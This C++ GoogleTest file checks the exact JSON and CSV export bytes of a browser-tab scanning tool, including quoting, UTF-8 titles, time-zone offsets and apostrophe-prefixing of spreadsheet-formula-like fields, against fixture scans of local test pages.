// Export rows and their bytes: exact JSON and CSV for hand-made records, and
// the same bytes as the built executable's `scan --format json|csv` prints and
// writes for the records of a real scan.
#include <gmock/gmock.h>
#include <gtest/gtest.h>

#include "scan/export.h"
#include "scan/scan.h"
#include "support/files.h"
#include "support/time.h"
#include "testing/helpers.h"
#include "testing/update_state.h"

namespace tabfinch {
namespace {

using test::chrome_time;
using test::ProcessResult;
using test::TempFolder;

// 2026-07-01 10:00:00.25 UTC is 12:00:00.25 in Berlin (summer time); January is +01:00.
const Instant SUMMER = chrome_time_to_datetime(chrome_time("2026-07-01 10:00:00.250000"));
const Instant WINTER = chrome_time_to_datetime(chrome_time("2026-01-05 08:30:00"));

std::vector<TabRecord> sample_records() {
  return {
      TabRecord("https://a.example/q?x=1&y=2", "https://a.example/q?x=1&y=2",
                "Notes; \"quoted\" \\ \t\x01 \xC3\xA9\r\nnext", SUMMER, "Profile 1", true),
      TabRecord("HTTPS://B.example/", "https://b.example/", "Plain", WINTER, "Default", false),
  };
}

TEST(ExportRow, TheFiveFields) {
  EXPECT_EQ(
      export_row(sample_records()[0]),
      (ExportRow{"2026-07-01T12:00:00.250000+02:00", "Notes; \"quoted\" \\ \t\x01 \xC3\xA9\r\nnext",
                 "https://a.example/q?x=1&y=2", "Profile 1", true}));
  // The address as found, whole seconds without a fraction, winter offset.
  EXPECT_EQ(export_row(sample_records()[1]), (ExportRow{"2026-01-05T09:30:00+01:00", "Plain",
                                                        "HTTPS://B.example/", "Default", false}));
}

TEST(ExportJson, ExactText) {
  const std::string expected =
      "[\n"
      "  {\n"
      "    \"time\": \"2026-07-01T12:00:00.250000+02:00\",\n"
      "    \"title\": \"Notes; \\\"quoted\\\" \\\\ \\t\\u0001 \xC3\xA9\\r\\nnext\",\n"
      "    \"url\": \"https://a.example/q?x=1&y=2\",\n"
      "    \"profile\": \"Profile 1\",\n"
      "    \"current\": true\n"
      "  },\n"
      "  {\n"
      "    \"time\": \"2026-01-05T09:30:00+01:00\",\n"
      "    \"title\": \"Plain\",\n"
      "    \"url\": \"HTTPS://B.example/\",\n"
      "    \"profile\": \"Default\",\n"
      "    \"current\": false\n"
      "  }\n"
      "]";
  EXPECT_EQ(export_json(sample_records(), "\n"), expected);
  // Only the structural line breaks follow `newline`; those in the title are escaped.
  std::string crlf = expected;
  for (std::size_t at = 0; (at = crlf.find('\n', at)) != std::string::npos; at += 2)
    crlf.replace(at, 1, "\r\n");
  EXPECT_EQ(export_json(sample_records(), "\r\n"), crlf);
  EXPECT_EQ(export_json({}, "\r\n"), "[]");
}

TEST(ExportCsv, ExactText) {
  EXPECT_EQ(export_csv(sample_records()),
            "time;title;url;profile;current\r\n"
            "2026-07-01T12:00:00.250000+02:00;\"Notes; \"\"quoted\"\" \\ \t\x01 \xC3\xA9\r\nnext\";"
            "https://a.example/q?x=1&y=2;Profile 1;True\r\n"
            "2026-01-05T09:30:00+01:00;Plain;HTTPS://B.example/;Default;False\r\n");
  EXPECT_EQ(export_csv({}), "time;title;url;profile;current\r\n");
  // Each of ";", a quote, CR and LF alone makes a field quoted; nothing else does.
  const std::pair<std::string, std::string> fields[] = {
      {"a;b", "\"a;b\""},
      {"a\"b", "\"a\"\"b\""},
      {"a\rb", "\"a\rb\""},
      {"a\nb", "\"a\nb\""},
      {"a,b\t ' \\", "a,b\t ' \\"},
      // A field that a spreadsheet would take for a formula starts with an apostrophe.
      {"=1+2", "'=1+2"},
      {"+1", "'+1"},
      {"-1", "'-1"},
      {"@SUM(A1)", "'@SUM(A1)"},
      {"\tx", "'\tx"},
      {"\rx", "\"'\rx\""},
      {"=a;b", "\"'=a;b\""},
      {"x=1", "x=1"},
      {"'=1", "'=1"},
  };
  // The address and the profile key come from outside too.
  TabRecord outside("-https://x.example/", "https://x.example/", "+t", WINTER, "@p");
  EXPECT_EQ(export_csv({outside}),
            "time;title;url;profile;current\r\n"
            "2026-01-05T09:30:00+01:00;'+t;'-https://x.example/;'@p;False\r\n");
  for (const auto& [title, written] : fields) {
    TabRecord one("https://c.example/", "https://c.example/", title, WINTER, "Default");
    EXPECT_EQ(export_csv({one}), "time;title;url;profile;current\r\n2026-01-05T09:30:00+01:00;" +
                                     written + ";https://c.example/;Default;False\r\n");
  }
}

TEST(ExportFile, JsonWithCrLfAndCsvWithByteOrderMark) {
  std::vector<TabRecord> records = sample_records();
  EXPECT_EQ(export_file_bytes(records, ExportFormat::JSON), export_json(records, "\r\n"));
  EXPECT_EQ(export_file_bytes(records, ExportFormat::CSV), "\xEF\xBB\xBF" + export_csv(records));
  EXPECT_EQ(export_file_bytes({}, ExportFormat::JSON), "[]");
  EXPECT_EQ(export_file_bytes({}, ExportFormat::CSV),
            "\xEF\xBB\xBFtime;title;url;profile;current\r\n");
}

// ---------------------------------------------------------------- the command's bytes

// The JSON text with CR LF in place of each LF, as the files hold it.
std::string with_crlf(std::string text) {
  for (std::size_t at = 0; (at = text.find('\n', at)) != std::string::npos; at += 2)
    text.replace(at, 1, "\r\n");
  return text;
}

struct View {
  std::vector<std::string> options;
  std::string csv;  // what `scan --format csv` prints
  std::string
      json;  // what `scan --format json` prints, without the final line end; empty: not checked
};

// Runs `scan` of the built executable on `appdata` in each view and format,
// to standard output and to files, and compares with the bytes written down.
void expect_command_bytes(const fs::path& appdata, long long hours,
                          const std::vector<View>& views) {
  test::write_update_state_checked_today(appdata);
  const std::map<std::string, std::optional<std::string>> env = {
      {"LOCALAPPDATA", appdata.string()}, {"HOME", appdata.string()}, {"TZ", "Europe/Berlin"}};
  for (const View& view : views) {
    std::string name;
    for (const std::string& option : view.options) name += option + " ";
    SCOPED_TRACE(name);
    std::vector<std::string> args = {"scan", "--hours", std::to_string(hours)};
    args.insert(args.end(), view.options.begin(), view.options.end());
    auto run = [&](std::vector<std::string> more) {
      std::vector<std::string> all = args;
      all.insert(all.end(), more.begin(), more.end());
      ProcessResult result = test::run_tabfinch(all, env);
      EXPECT_EQ(result.status, 0) << result.err;
      EXPECT_EQ(result.err, "");
      return result.out;
    };
    fs::path json_file = appdata / "export.json";
    fs::path csv_file = appdata / "export.csv";
    std::string json = run({"--format", "json"});
    EXPECT_EQ(run({"--format", "json", "--output", json_file.string()}), "");
    if (!view.json.empty()) {
      EXPECT_EQ(json, view.json + "\n");
      EXPECT_EQ(read_file(json_file), with_crlf(view.json));
    } else {
      // The file holds what standard output shows, with CR LF and no final line end.
      ASSERT_EQ(json.substr(json.size() - 2), "]\n");
      EXPECT_EQ(read_file(json_file), with_crlf(json.substr(0, json.size() - 1)));
    }
    EXPECT_EQ(run({"--format", "csv"}), view.csv);
    EXPECT_EQ(run({"--format", "csv", "--output", csv_file.string()}), "");
    EXPECT_EQ(read_file(csv_file), "\xEF\xBB\xBF" + view.csv);
  }
}

// The fixture's profiles: History visits (titles of every script, one
// without a title, repeated visits), session and tab-restore files and the
// extension's backups, merged, with all duplicates, and one per main domain.
TEST(ExportBytes, SameAsTheScanCommandOnARealProfile) {
  TempFolder appdata;
  test::copy_fixture_appdata(appdata.path());
  View merged{
      {},
      "time;title;url;profile;current\r\n"
      "2026-12-15T05:18:40.037533+01:00;http://127.0.0.1:8766/b/untitled.html;http://"
      "127.0.0.1:8766/b/untitled.html;Default;False\r\n"
      "2026-12-15T05:18:40.037500+01:00;\"Notes; \"\"quoted\"\" "
      "text\";http://127.0.0.1:8766/b/quote.html;Default;False\r\n"
      "2026-12-15T05:18:40.037466+01:00;\xF0\x9F\x9A\x80 Launch checklist "
      "\xE2\x9C\x85;http://127.0.0.1:8766/b/rocket.html;Default;False\r\n"
      "2026-12-15T05:18:39.959156+01:00;Host case "
      "test;http://localhost:8766/b/Host.html;Default;False\r\n"
      "2026-12-15T05:18:39.959135+01:00;User "
      "guide;http://127.0.0.1:8766/b/guide.html#part-2;Default;False\r\n"
      "2026-12-15T05:18:39.959084+01:00;(1) "
      "Inbox;http://127.0.0.1:8766/b/mail/inbox.html;Default;False\r\n"
      "2026-12-15T05:18:33.779739+01:00;file:///tmp/fixture-docs-b/ohne%20Titel.html;file:///tmp/"
      "fixture-docs-b/ohne%20Titel.html;Default;False\r\n"
      "2026-12-15T05:18:33.779720+01:00;Sorted "
      "list;http://127.0.0.1:8766/b/list?a=1&b=2;Default;False\r\n"
      "2026-12-15T05:18:32.224682+01:00;Two lines;http://127.0.0.1:8766/b/lf.html;Default;False\r\n"
      "2026-12-15T05:18:19.206147+01:00;http://127.0.0.1:8766/b/inbox.html?user=1;http://"
      "127.0.0.1:8766/b/inbox.html?user=1;Default;False\r\n"
      "2026-12-15T05:17:39.665915+01:00;"
      "\xE5\x8C\x97\xE4\xBA\xAC\xE5\xA4\xA9\xE6\xB0\x94\xE9\xA2\x84\xE6\x8A\xA5;http://"
      "127.0.0.1:8766/b/beijing.html;Default;False\r\n"
      "2026-12-15T05:17:35.590242+01:00;M\xC3\xBCnchen: Stra\xC3\x9F"
      "enfest am Wochenende;http://127.0.0.1:8766/b/muenchen.html;Default;False\r\n"
      "2026-12-15T05:17:30.900597+01:00;Gartenplanung f\xC3\xBCr Fr\xC3\xBChling "
      "\xF0\x9F\x8C\xB7;http://127.0.0.1:8766/b/p1/garden.html;Profile 1;False\r\n"
      "2026-12-15T05:17:30.847149+01:00;Einkaufsliste;file:///tmp/fixture-docs-b/"
      "Einkaufsliste.html;Profile 1;False\r\n"
      "2026-12-15T05:17:25.770502+01:00;"
      "\xE6\x97\xA5\xE6\x9C\xAC\xE3\x81\xAE\xE3\x83\x8B\xE3\x83\xA5\xE3\x83\xBC\xE3\x82\xB9;http://"
      "127.0.0.1:8766/b/p1/news.html;Profile 1;False\r\n"
      "2026-12-15T05:16:59.384334+01:00;Start \xE2\x80\x93 Testseite "
      "B;http://127.0.0.1:8766/;Default;False\r\n",
      "[\n"
      "  {\n"
      "    \"time\": \"2026-12-15T05:18:40.037533+01:00\",\n"
      "    \"title\": \"http://127.0.0.1:8766/b/untitled.html\",\n"
      "    \"url\": \"http://127.0.0.1:8766/b/untitled.html\",\n"
      "    \"profile\": \"Default\",\n"
      "    \"current\": false\n"
      "  },\n"
      "  {\n"
      "    \"time\": \"2026-12-15T05:18:40.037500+01:00\",\n"
      "    \"title\": \"Notes; \\\"quoted\\\" text\",\n"
      "    \"url\": \"http://127.0.0.1:8766/b/quote.html\",\n"
      "    \"profile\": \"Default\",\n"
      "    \"current\": false\n"
      "  },\n"
      "  {\n"
      "    \"time\": \"2026-12-15T05:18:40.037466+01:00\",\n"
      "    \"title\": \"\xF0\x9F\x9A\x80 Launch checklist \xE2\x9C\x85\",\n"
      "    \"url\": \"http://127.0.0.1:8766/b/rocket.html\",\n"
      "    \"profile\": \"Default\",\n"
      "    \"current\": false\n"
      "  },\n"
      "  {\n"
      "    \"time\": \"2026-12-15T05:18:39.959156+01:00\",\n"
      "    \"title\": \"Host case test\",\n"
      "    \"url\": \"http://localhost:8766/b/Host.html\",\n"
      "    \"profile\": \"Default\",\n"
      "    \"current\": false\n"
      "  },\n"
      "  {\n"
      "    \"time\": \"2026-12-15T05:18:39.959135+01:00\",\n"
      "    \"title\": \"User guide\",\n"
      "    \"url\": \"http://127.0.0.1:8766/b/guide.html#part-2\",\n"
      "    \"profile\": \"Default\",\n"
      "    \"current\": false\n"
      "  },\n"
      "  {\n"
      "    \"time\": \"2026-12-15T05:18:39.959084+01:00\",\n"
      "    \"title\": \"(1) Inbox\",\n"
      "    \"url\": \"http://127.0.0.1:8766/b/mail/inbox.html\",\n"
      "    \"profile\": \"Default\",\n"
      "    \"current\": false\n"
      "  },\n"
      "  {\n"
      "    \"time\": \"2026-12-15T05:18:33.779739+01:00\",\n"
      "    \"title\": \"file:///tmp/fixture-docs-b/ohne%20Titel.html\",\n"
      "    \"url\": \"file:///tmp/fixture-docs-b/ohne%20Titel.html\",\n"
      "    \"profile\": \"Default\",\n"
      "    \"current\": false\n"
      "  },\n"
      "  {\n"
      "    \"time\": \"2026-12-15T05:18:33.779720+01:00\",\n"
      "    \"title\": \"Sorted list\",\n"
      "    \"url\": \"http://127.0.0.1:8766/b/list?a=1&b=2\",\n"
      "    \"profile\": \"Default\",\n"
      "    \"current\": false\n"
      "  },\n"
      "  {\n"
      "    \"time\": \"2026-12-15T05:18:32.224682+01:00\",\n"
      "    \"title\": \"Two lines\",\n"
      "    \"url\": \"http://127.0.0.1:8766/b/lf.html\",\n"
      "    \"profile\": \"Default\",\n"
      "    \"current\": false\n"
      "  },\n"
      "  {\n"
      "    \"time\": \"2026-12-15T05:18:19.206147+01:00\",\n"
      "    \"title\": \"http://127.0.0.1:8766/b/inbox.html?user=1\",\n"
      "    \"url\": \"http://127.0.0.1:8766/b/inbox.html?user=1\",\n"
      "    \"profile\": \"Default\",\n"
      "    \"current\": false\n"
      "  },\n"
      "  {\n"
      "    \"time\": \"2026-12-15T05:17:39.665915+01:00\",\n"
      "    \"title\": "
      "\"\xE5\x8C\x97\xE4\xBA\xAC\xE5\xA4\xA9\xE6\xB0\x94\xE9\xA2\x84\xE6\x8A\xA5\",\n"
      "    \"url\": \"http://127.0.0.1:8766/b/beijing.html\",\n"
      "    \"profile\": \"Default\",\n"
      "    \"current\": false\n"
      "  },\n"
      "  {\n"
      "    \"time\": \"2026-12-15T05:17:35.590242+01:00\",\n"
      "    \"title\": \"M\xC3\xBCnchen: Stra\xC3\x9F"
      "enfest am Wochenende\",\n"
      "    \"url\": \"http://127.0.0.1:8766/b/muenchen.html\",\n"
      "    \"profile\": \"Default\",\n"
      "    \"current\": false\n"
      "  },\n"
      "  {\n"
      "    \"time\": \"2026-12-15T05:17:30.900597+01:00\",\n"
      "    \"title\": \"Gartenplanung f\xC3\xBCr Fr\xC3\xBChling \xF0\x9F\x8C\xB7\",\n"
      "    \"url\": \"http://127.0.0.1:8766/b/p1/garden.html\",\n"
      "    \"profile\": \"Profile 1\",\n"
      "    \"current\": false\n"
      "  },\n"
      "  {\n"
      "    \"time\": \"2026-12-15T05:17:30.847149+01:00\",\n"
      "    \"title\": \"Einkaufsliste\",\n"
      "    \"url\": \"file:///tmp/fixture-docs-b/Einkaufsliste.html\",\n"
      "    \"profile\": \"Profile 1\",\n"
      "    \"current\": false\n"
      "  },\n"
      "  {\n"
      "    \"time\": \"2026-12-15T05:17:25.770502+01:00\",\n"
      "    \"title\": "
      "\"\xE6\x97\xA5\xE6\x9C\xAC\xE3\x81\xAE\xE3\x83\x8B\xE3\x83\xA5\xE3\x83\xBC\xE3\x82\xB9\",\n"
      "    \"url\": \"http://127.0.0.1:8766/b/p1/news.html\",\n"
      "    \"profile\": \"Profile 1\",\n"
      "    \"current\": false\n"
      "  },\n"
      "  {\n"
      "    \"time\": \"2026-12-15T05:16:59.384334+01:00\",\n"
      "    \"title\": \"Start \xE2\x80\x93 Testseite B\",\n"
      "    \"url\": \"http://127.0.0.1:8766/\",\n"
      "    \"profile\": \"Default\",\n"
      "    \"current\": false\n"
      "  }\n"
      "]"};
  View duplicates{
      {"--duplicates"},
      "time;title;url;profile;current\r\n"
      "2026-12-15T05:18:40.037533+01:00;http://127.0.0.1:8766/b/untitled.html;http://"
      "127.0.0.1:8766/b/untitled.html;Default;False\r\n"
      "2026-12-15T05:18:40.037500+01:00;\"Notes; \"\"quoted\"\" "
      "text\";http://127.0.0.1:8766/b/quote.html;Default;False\r\n"
      "2026-12-15T05:18:40.037466+01:00;\xF0\x9F\x9A\x80 Launch checklist "
      "\xE2\x9C\x85;http://127.0.0.1:8766/b/rocket.html;Default;False\r\n"
      "2026-12-15T05:18:39.959156+01:00;Host case "
      "test;http://localhost:8766/b/Host.html;Default;False\r\n"
      "2026-12-15T05:18:39.959135+01:00;User "
      "guide;http://127.0.0.1:8766/b/guide.html#part-2;Default;False\r\n"
      "2026-12-15T05:18:39.959103+01:00;User "
      "guide;http://127.0.0.1:8766/b/guide.html?utm_source=x;Default;False\r\n"
      "2026-12-15T05:18:39.959084+01:00;(1) "
      "Inbox;http://127.0.0.1:8766/b/mail/inbox.html;Default;False\r\n"
      "2026-12-15T05:18:39.959017+01:00;(3) "
      "Inbox;http://127.0.0.1:8766/b/inbox.html?user=1;Default;False\r\n"
      "2026-12-15T05:18:36.891000+01:00;\xF0\x9F\x9A\x80 Launch checklist "
      "\xE2\x9C\x85;http://127.0.0.1:8766/b/rocket.html;Default;False\r\n"
      "2026-12-15T05:18:36.891000+01:00;\"Notes; \"\"quoted\"\" "
      "text\";http://127.0.0.1:8766/b/quote.html;Default;False\r\n"
      "2026-12-15T05:18:36.891000+01:00;127.0.0.1:8766/b/untitled.html;http://127.0.0.1:8766/b/"
      "untitled.html;Default;False\r\n"
      "2026-12-15T05:18:36.891000+01:00;(3) "
      "Inbox;http://127.0.0.1:8766/b/inbox.html?user=1;Default;False\r\n"
      "2026-12-15T05:18:36.891000+01:00;(1) "
      "Inbox;http://127.0.0.1:8766/b/mail/inbox.html;Default;False\r\n"
      "2026-12-15T05:18:36.891000+01:00;User "
      "guide;http://127.0.0.1:8766/b/guide.html?utm_source=x;Default;False\r\n"
      "2026-12-15T05:18:36.891000+01:00;User "
      "guide;http://127.0.0.1:8766/b/guide.html#part-2;Default;False\r\n"
      "2026-12-15T05:18:36.891000+01:00;Host case "
      "test;http://localhost:8766/b/Host.html;Default;False\r\n"
      "2026-12-15T05:18:35.375745+01:00;\xF0\x9F\x9A\x80 Launch checklist "
      "\xE2\x9C\x85;http://127.0.0.1:8766/b/rocket.html;Default;False\r\n"
      "2026-12-15T05:18:33.779739+01:00;file:///tmp/fixture-docs-b/ohne%20Titel.html;file:///tmp/"
      "fixture-docs-b/ohne%20Titel.html;Default;False\r\n"
      "2026-12-15T05:18:33.779720+01:00;Sorted "
      "list;http://127.0.0.1:8766/b/list?a=1&b=2;Default;False\r\n"
      "2026-12-15T05:18:33.779687+01:00;Sorted "
      "list;http://127.0.0.1:8766/b/list?b=2&a=1;Default;False\r\n"
      "2026-12-15T05:18:32.233129+01:00;http://127.0.0.1:8766/b/untitled.html;http://"
      "127.0.0.1:8766/b/untitled.html;Default;False\r\n"
      "2026-12-15T05:18:32.224682+01:00;Two lines;http://127.0.0.1:8766/b/lf.html;Default;False\r\n"
      "2026-12-15T05:18:25.898424+01:00;Host case "
      "test;http://localhost:8766/b/Host.html;Default;False\r\n"
      "2026-12-15T05:18:25.771590+01:00;User "
      "guide;http://127.0.0.1:8766/b/guide.html#part-2;Default;False\r\n"
      "2026-12-15T05:18:25.648877+01:00;User "
      "guide;http://127.0.0.1:8766/b/guide.html?utm_source=x;Default;False\r\n"
      "2026-12-15T05:18:25.534270+01:00;(1) "
      "Inbox;http://127.0.0.1:8766/b/mail/inbox.html;Default;False\r\n"
      "2026-12-15T05:18:25.412213+01:00;(3) "
      "Inbox;http://127.0.0.1:8766/b/inbox.html?user=1;Default;False\r\n"
      "2026-12-15T05:18:25.061165+01:00;\"Notes; \"\"quoted\"\" "
      "text\";http://127.0.0.1:8766/b/quote.html;Default;False\r\n"
      "2026-12-15T05:18:20.200705+01:00;\xF0\x9F\x9A\x80 Launch checklist "
      "\xE2\x9C\x85;http://127.0.0.1:8766/b/rocket.html;Default;False\r\n"
      "2026-12-15T05:18:20.075581+01:00;file:///tmp/fixture-docs-b/ohne%20Titel.html;file:///tmp/"
      "fixture-docs-b/ohne%20Titel.html;Default;False\r\n"
      "2026-12-15T05:18:19.958054+01:00;http://127.0.0.1:8766/b/list?a=1&b=2;http://127.0.0.1:8766/"
      "b/list?a=1&b=2;Default;False\r\n"
      "2026-12-15T05:18:19.838766+01:00;http://127.0.0.1:8766/b/list?b=2&a=1;http://127.0.0.1:8766/"
      "b/list?b=2&a=1;Default;False\r\n"
      "2026-12-15T05:18:19.704181+01:00;http://localhost:8766/b/Host.html;http://localhost:8766/b/"
      "Host.html;Default;False\r\n"
      "2026-12-15T05:18:19.587109+01:00;http://127.0.0.1:8766/b/guide.html#part-2;http://"
      "127.0.0.1:8766/b/guide.html#part-2;Default;False\r\n"
      "2026-12-15T05:18:19.461929+01:00;http://127.0.0.1:8766/b/guide.html?utm_source=x;http://"
      "127.0.0.1:8766/b/guide.html?utm_source=x;Default;False\r\n"
      "2026-12-15T05:18:19.340858+01:00;http://127.0.0.1:8766/b/mail/inbox.html;http://"
      "127.0.0.1:8766/b/mail/inbox.html;Default;False\r\n"
      "2026-12-15T05:18:19.206147+01:00;http://127.0.0.1:8766/b/inbox.html?user=1;http://"
      "127.0.0.1:8766/b/inbox.html?user=1;Default;False\r\n"
      "2026-12-15T05:18:19.082143+01:00;http://127.0.0.1:8766/b/lf.html;http://127.0.0.1:8766/b/"
      "lf.html;Default;False\r\n"
      "2026-12-15T05:18:18.963935+01:00;http://127.0.0.1:8766/b/untitled.html;http://"
      "127.0.0.1:8766/b/untitled.html;Default;False\r\n"
      "2026-12-15T05:18:18.844572+01:00;http://127.0.0.1:8766/b/quote.html;http://127.0.0.1:8766/b/"
      "quote.html;Default;False\r\n"
      "2026-12-15T05:18:04.587727+01:00;file:///tmp/fixture-docs-b/ohne%20Titel.html;file:///tmp/"
      "fixture-docs-b/ohne%20Titel.html;Default;False\r\n"
      "2026-12-15T05:18:02.511439+01:00;Sorted "
      "list;http://127.0.0.1:8766/b/list?a=1&b=2;Default;False\r\n"
      "2026-12-15T05:18:00.379939+01:00;Sorted "
      "list;http://127.0.0.1:8766/b/list?b=2&a=1;Default;False\r\n"
      "2026-12-15T05:17:58.123314+01:00;Host case "
      "test;http://localhost:8766/b/Host.html;Default;False\r\n"
      "2026-12-15T05:17:56.083560+01:00;User "
      "guide;http://127.0.0.1:8766/b/guide.html#part-2;Default;False\r\n"
      "2026-12-15T05:17:54.020340+01:00;User "
      "guide;http://127.0.0.1:8766/b/guide.html?utm_source=x;Default;False\r\n"
      "2026-12-15T05:17:51.974876+01:00;(1) "
      "Inbox;http://127.0.0.1:8766/b/mail/inbox.html;Default;False\r\n"
      "2026-12-15T05:17:49.862608+01:00;(3) "
      "Inbox;http://127.0.0.1:8766/b/inbox.html?user=1;Default;False\r\n"
      "2026-12-15T05:17:47.691523+01:00;Two lines;http://127.0.0.1:8766/b/lf.html;Default;False\r\n"
      "2026-12-15T05:17:45.621402+01:00;http://127.0.0.1:8766/b/untitled.html;http://"
      "127.0.0.1:8766/b/untitled.html;Default;False\r\n"
      "2026-12-15T05:17:43.557133+01:00;\"Notes; \"\"quoted\"\" "
      "text\";http://127.0.0.1:8766/b/quote.html;Default;False\r\n"
      "2026-12-15T05:17:41.621399+01:00;\xF0\x9F\x9A\x80 Launch checklist "
      "\xE2\x9C\x85;http://127.0.0.1:8766/b/rocket.html;Default;False\r\n"
      "2026-12-15T05:17:39.665915+01:00;"
      "\xE5\x8C\x97\xE4\xBA\xAC\xE5\xA4\xA9\xE6\xB0\x94\xE9\xA2\x84\xE6\x8A\xA5;http://"
      "127.0.0.1:8766/b/beijing.html;Default;False\r\n"
      "2026-12-15T05:17:37.682633+01:00;\xF0\x9F\x9A\x80 Launch checklist "
      "\xE2\x9C\x85;http://127.0.0.1:8766/b/rocket.html;Default;False\r\n"
      "2026-12-15T05:17:35.590242+01:00;M\xC3\xBCnchen: Stra\xC3\x9F"
      "enfest am Wochenende;http://127.0.0.1:8766/b/muenchen.html;Default;False\r\n"
      "2026-12-15T05:17:30.900597+01:00;Gartenplanung f\xC3\xBCr Fr\xC3\xBChling "
      "\xF0\x9F\x8C\xB7;http://127.0.0.1:8766/b/p1/garden.html;Profile 1;False\r\n"
      "2026-12-15T05:17:30.847197+01:00;\xF0\x9F\x9A\x80 Launch checklist "
      "\xE2\x9C\x85;http://127.0.0.1:8766/b/rocket.html;Profile 1;False\r\n"
      "2026-12-15T05:17:30.847149+01:00;Einkaufsliste;file:///tmp/fixture-docs-b/"
      "Einkaufsliste.html;Profile 1;False\r\n"
      "2026-12-15T05:17:25.786946+01:00;http://127.0.0.1:8766/b/p1/garden.html;http://"
      "127.0.0.1:8766/b/p1/garden.html;Profile 1;False\r\n"
      "2026-12-15T05:17:25.770502+01:00;"
      "\xE6\x97\xA5\xE6\x9C\xAC\xE3\x81\xAE\xE3\x83\x8B\xE3\x83\xA5\xE3\x83\xBC\xE3\x82\xB9;http://"
      "127.0.0.1:8766/b/p1/news.html;Profile 1;False\r\n"
      "2026-12-15T05:17:23.834043+01:00;\xF0\x9F\x9A\x80 Launch checklist "
      "\xE2\x9C\x85;http://127.0.0.1:8766/b/rocket.html;Profile 1;False\r\n"
      "2026-12-15T05:17:23.763403+01:00;http://127.0.0.1:8766/b/rocket.html;http://127.0.0.1:8766/"
      "b/rocket.html;Profile 1;False\r\n"
      "2026-12-15T05:17:21.740017+01:00;Einkaufsliste;file:///tmp/fixture-docs-b/"
      "Einkaufsliste.html;Profile 1;False\r\n"
      "2026-12-15T05:17:21.629559+01:00;file:///tmp/fixture-docs-b/Einkaufsliste.html;file:///tmp/"
      "fixture-docs-b/Einkaufsliste.html;Profile 1;False\r\n"
      "2026-12-15T05:17:19.589096+01:00;"
      "\xE6\x97\xA5\xE6\x9C\xAC\xE3\x81\xAE\xE3\x83\x8B\xE3\x83\xA5\xE3\x83\xBC\xE3\x82\xB9;http://"
      "127.0.0.1:8766/b/p1/news.html;Profile 1;False\r\n"
      "2026-12-15T05:17:17.455923+01:00;Gartenplanung f\xC3\xBCr Fr\xC3\xBChling "
      "\xF0\x9F\x8C\xB7;http://127.0.0.1:8766/b/p1/garden.html;Profile 1;False\r\n"
      "2026-12-15T05:17:12.795781+01:00;M\xC3\xBCnchen: Stra\xC3\x9F"
      "enfest am Wochenende;http://127.0.0.1:8766/b/muenchen.html;Default;False\r\n"
      "2026-12-15T05:17:07.749150+01:00;http://127.0.0.1:8766/b/muenchen.html;http://"
      "127.0.0.1:8766/b/muenchen.html;Default;False\r\n"
      "2026-12-15T05:17:07.732122+01:00;\xF0\x9F\x9A\x80 Launch checklist "
      "\xE2\x9C\x85;http://127.0.0.1:8766/b/rocket.html;Default;False\r\n"
      "2026-12-15T05:17:07.732122+01:00;\xF0\x9F\x9A\x80 Launch checklist "
      "\xE2\x9C\x85;http://127.0.0.1:8766/b/rocket.html;Default;False\r\n"
      "2026-12-15T05:17:05.789828+01:00;\xF0\x9F\x9A\x80 Launch checklist "
      "\xE2\x9C\x85;http://127.0.0.1:8766/b/rocket.html;Default;False\r\n"
      "2026-12-15T05:17:03.750183+01:00;M\xC3\xBCnchen: Stra\xC3\x9F"
      "enfest am Wochenende;http://127.0.0.1:8766/b/muenchen.html;Default;False\r\n"
      "2026-12-15T05:17:03.750183+01:00;M\xC3\xBCnchen: Stra\xC3\x9F"
      "enfest am Wochenende;http://127.0.0.1:8766/b/muenchen.html;Default;False\r\n"
      "2026-12-15T05:16:59.384334+01:00;Start \xE2\x80\x93 Testseite "
      "B;http://127.0.0.1:8766/;Default;False\r\n"
      "2026-12-15T05:16:36.601000+01:00;(1) "
      "Inbox;http://127.0.0.1:8766/b/mail/inbox.html;Default;False\r\n"
      "2026-12-15T05:11:57.943000+01:00;M\xC3\xBCnchen: Stra\xC3\x9F"
      "enfest am Wochenende;http://127.0.0.1:8766/b/muenchen.html;Default;False\r\n"
      "2026-12-15T05:11:57.943000+01:00;"
      "\xE5\x8C\x97\xE4\xBA\xAC\xE5\xA4\xA9\xE6\xB0\x94\xE9\xA2\x84\xE6\x8A\xA5;http://"
      "127.0.0.1:8766/b/beijing.html;Default;False\r\n"
      "2026-12-15T05:11:57.943000+01:00;Host case "
      "test;http://LocalHost:8766/b/Host.html#x;Default;False\r\n"
      "2026-12-15T04:16:57.943000+01:00;http://127.0.0.1:8766/b/untitled.html;http://"
      "127.0.0.1:8766/b/untitled.html;Default;False\r\n"
      "2026-12-15T04:16:57.943000+01:00;Sorted "
      "list;http://127.0.0.1:8766/b/list?b=2&a=1;Default;False\r\n"
      "2026-12-15T03:46:57.943000+01:00;(3) "
      "Inbox;http://127.0.0.1:8766/b/inbox.html?user=1;Default;False\r\n"
      "2026-12-15T03:16:57.943000+01:00;\xF0\x9F\x9A\x80 Launch checklist "
      "\xE2\x9C\x85;http://127.0.0.1:8766/b/rocket.html;Default;False\r\n"
      "2026-12-15T03:16:57.943000+01:00;\"Notes; \"\"quoted\"\" "
      "text\";http://127.0.0.1:8766/b/quote.html;Default;False\r\n"
      "2026-11-15T05:16:57.943000+01:00;User guide (30 days before the "
      "others);http://127.0.0.1:8766/b/guide.html?utm_source=x;Default;False\r\n",
      ""};
  View domain{{"--domain"},
              "time;title;url;profile;current\r\n"
              "2026-12-15T05:18:40.037533+01:00;http://127.0.0.1:8766/b/untitled.html;http://"
              "127.0.0.1:8766/b/untitled.html;Default;False\r\n"
              "2026-12-15T05:18:39.959156+01:00;Host case "
              "test;http://localhost:8766/b/Host.html;Default;False\r\n"
              "2026-12-15T05:18:33.779739+01:00;file:///tmp/fixture-docs-b/ohne%20Titel.html;file:/"
              "//tmp/fixture-docs-b/ohne%20Titel.html;Default;False\r\n"
              "2026-12-15T05:17:30.847149+01:00;Einkaufsliste;file:///tmp/fixture-docs-b/"
              "Einkaufsliste.html;Profile 1;False\r\n",
              "[\n"
              "  {\n"
              "    \"time\": \"2026-12-15T05:18:40.037533+01:00\",\n"
              "    \"title\": \"http://127.0.0.1:8766/b/untitled.html\",\n"
              "    \"url\": \"http://127.0.0.1:8766/b/untitled.html\",\n"
              "    \"profile\": \"Default\",\n"
              "    \"current\": false\n"
              "  },\n"
              "  {\n"
              "    \"time\": \"2026-12-15T05:18:39.959156+01:00\",\n"
              "    \"title\": \"Host case test\",\n"
              "    \"url\": \"http://localhost:8766/b/Host.html\",\n"
              "    \"profile\": \"Default\",\n"
              "    \"current\": false\n"
              "  },\n"
              "  {\n"
